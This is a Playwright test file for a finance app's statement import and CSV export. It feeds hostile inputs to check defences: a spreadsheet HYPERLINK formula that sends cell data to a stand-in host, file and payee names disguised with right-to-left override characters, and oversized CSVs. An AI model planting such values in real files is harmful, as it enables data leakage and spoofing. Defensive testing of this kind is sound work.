import { spawnSync } from 'node:child_process';
import { readFileSync } from 'node:fs';
import { expect, test } from './test';
import { importEn as en } from '../src/features/import/messages/en';
import { importUr as ur } from '../src/features/import/messages/ur';
import { importRoman as roman } from '../src/features/import/messages/roman';
import { en as appEn } from '../src/app/texts/wholeTables';
import { openApp, readRows, today, type TransactionRow } from './app';
import { fill } from './texts';

for (const [language, words] of [
  ['en', en],
  ['ur', ur],
  ['roman', roman],
] as const) {
  test(`a CSV file far wider than any statement is refused with its reason (${language})`, async ({ page }) => {
    await openApp(page, '/import', { language });
    const header = Array.from({ length: 100_000 }, (_, i) => `Column ${i}`).join(',');
    const buffer = Buffer.from(`${header}\n01/03/2025,Tea,-50\n`);
    await page.getByTestId('import-file').setInputFiles({ name: 'wide.csv', mimeType: 'text/csv', buffer });
    await expect(page.getByRole('alert')).toHaveText(words['imp.problemTooWide']);
    await expect(page.locator('option')).toHaveCount(0);
  });
}

test('a field of megabytes shows its beginning in the preview and imports as a note of bounded length', async ({ page }) => {
  await openApp(page, '/import');
  const blob = `Start of a blob ${'x'.repeat(19 * 1024 * 1024)}`;
  const buffer = Buffer.from(`Date,Description,Amount\n02/03/2025,${blob},-500\n03/03/2025,Refund,200\n`);
  await page.getByTestId('import-file').setInputFiles({ name: 'blob.csv', mimeType: 'text/csv', buffer });
  const row = page.locator('[data-testid="import-row"][data-line="2"]');
  await expect(row.locator('bdi').first()).toHaveText(`${blob.slice(0, 200)}…`);
  await page.getByRole('button', { name: fill(en['imp.confirm'], { count: 2 }) }).click();
  await expect(page.getByTestId('import-done')).toBeVisible();
  const notes = (await readRows<TransactionRow>(page, 'transactions')).map((written) => written.note ?? '');
  expect(notes.map((note) => note.length).toSorted((a, b) => a - b)).toEqual(['Refund'.length, 2000]);
  expect(notes).toContain(blob.slice(0, 2000));
});

test("a bank's formula in a description is exported as text, and the export imports back as the same note", async ({ page }) => {
  await openApp(page, '/import');
  const day = await today(page);
  const formula = '=HYPERLINK("http://example.test/?q="&B2,"Refund")';
  const statement = `Date,Description,Amount\n${day},"${formula.replaceAll('"', '""')}",-750\n`;
  await page.getByTestId('import-file').setInputFiles({ name: 'bank.csv', mimeType: 'text/csv', buffer: Buffer.from(statement) });
  await expect(page.getByText(formula)).toBeVisible();
  await page.getByRole('button', { name: fill(en['imp.confirm'], { count: 1 }) }).click();
  await expect(page.getByTestId('import-done')).toBeVisible();
  expect((await readRows<TransactionRow>(page, 'transactions')).map((row) => row.note)).toEqual([formula]);

  await page.goto('/reports');
  const download = page.waitForEvent('download');
  await page.getByRole('button', { name: appEn['rep.exportCsv'] }).click();
  const bytes = readFileSync(await (await download).path());
  // Read as a spreadsheet would take it in, by Python's csv module: the note is text, the amount a number.
  const script = [
    'import csv, io, json, sys',
    "print(json.dumps(list(csv.reader(io.TextIOWrapper(sys.stdin.buffer, encoding='utf-8-sig', newline='')))))",
  ].join('\n');
  const python = spawnSync('python3', ['-c', script], { input: bytes, encoding: 'utf8' });
  expect(python.stderr).toBe('');
  const [, cells] = JSON.parse(python.stdout) as string[][];
  expect(cells[6]).toBe(`'${formula}`);
  expect(Number(cells[5])).toBe(-750);

  await page.goto('/import');
  await page.getByTestId('import-file').setInputFiles({ name: 'report.csv', mimeType: 'text/csv', buffer: bytes });
  await expect(page.getByText(formula, { exact: true })).toBeVisible();
  await expect(page.getByTestId('import-summary')).toContainText(fill(en['imp.duplicates'], { count: 1 }));
});

test('an OFX name and a file name with a right-to-left override are shown and kept without it', async ({ page }) => {
  await openApp(page, '/import');
  const day = (await today(page)).replaceAll('-', '');
  const ofx = `OFXHEADER:100\n<OFX><BANKTRANLIST><STMTTRN><DTPOSTED>${day}<TRNAMT>-5<FITID>7<NAME>A&amp;B &#x202E;gpj.exe\u0007</STMTTRN></BANKTRANLIST></OFX>`;
  const name = 'bill\u202Efdp.exe.ofx';
  await page.getByTestId('import-file').setInputFiles({ name, mimeType: 'application/x-ofx', buffer: Buffer.from(ofx) });
  await expect(page.getByTestId('import-row').locator('bdi').first()).toHaveText('A&B gpj.exe');
  await expect(page.getByText('billfdp.exe.ofx')).toBeVisible();
  await page.getByRole('button', { name: fill(en['imp.confirm'], { count: 1 }) }).click();
  await expect(page.getByTestId('import-done')).toBeVisible();
  expect((await readRows<TransactionRow>(page, 'transactions')).map((row) => row.note)).toEqual(['A&B gpj.exe']);
  expect((await readRows<{ fileName: string }>(page, 'imports')).map((row) => row.fileName)).toEqual(['billfdp.exe.ofx']);
});
